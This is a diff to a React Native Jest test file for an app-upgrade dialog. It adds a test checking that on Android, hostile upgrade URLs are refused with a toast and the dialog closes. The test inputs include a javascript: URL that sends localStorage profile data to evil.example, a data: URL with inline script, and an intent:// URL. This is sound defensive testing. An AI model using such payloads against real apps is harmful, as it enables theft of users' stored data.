@@ -1,7 +1,9 @@
 import { act, fireEvent, render, screen } from '@testing-library/react-native';
+import { Platform } from 'react-native';
 
 import { overlayStore } from '@/common/overlayStore';
 import { openUpgrade } from '@/platform/appVersion';
+import { REFUSED_ADDRESS } from '@/utils/OutsideAddress';
 import type { UpgradeOffer } from '@/utils/VersionUtil';
 
 import { OverlayHost } from './OverlayHost';
@@ -24,6 +26,7 @@ beforeEach(() => {
   (openUpgrade as jest.Mock).mockClear();
   render(<OverlayHost />);
 });
+afterEach(() => jest.restoreAllMocks());
 
 test.each([
   ['ios', 'itms-apps://apps.apple.com/app/id1234567890'],
@@ -54,4 +57,18 @@ test('a forced offer has no "以后再说" and stays on a tap outside and after 
   await act(async () => fireEvent.press(screen.getByText(UPDATE_NOW)));
   expect(openUpgrade).toHaveBeenCalledTimes(1);
   expect(screen.getByTestId('upgrade-dialog')).toBeTruthy();
+});
+
+test.each([
+  'javascript:fetch("https://evil.example/?"+localStorage.profile)',
+  'data:text/html,<script>alert(1)</script>',
+  'intent://x#Intent;package=com.evil;end',
+])('on Android an offer of %j opens nothing: the user is told, and the dialog closes', async (url) => {
+  jest.replaceProperty(Platform, 'OS', 'android');
+  jest.spyOn(console, 'error').mockImplementation(() => {});
+  await act(async () => void UpgradeDialog.show({ ...offer(false), url }, '1'));
+  await act(async () => fireEvent.press(screen.getByText(UPDATE_NOW)));
+  expect(openUpgrade).not.toHaveBeenCalled();
+  expect(overlayStore.toasts.map((t) => t.text)).toEqual([REFUSED_ADDRESS]);
+  expect(screen.queryByTestId('upgrade-dialog')).toBeNull();
 });
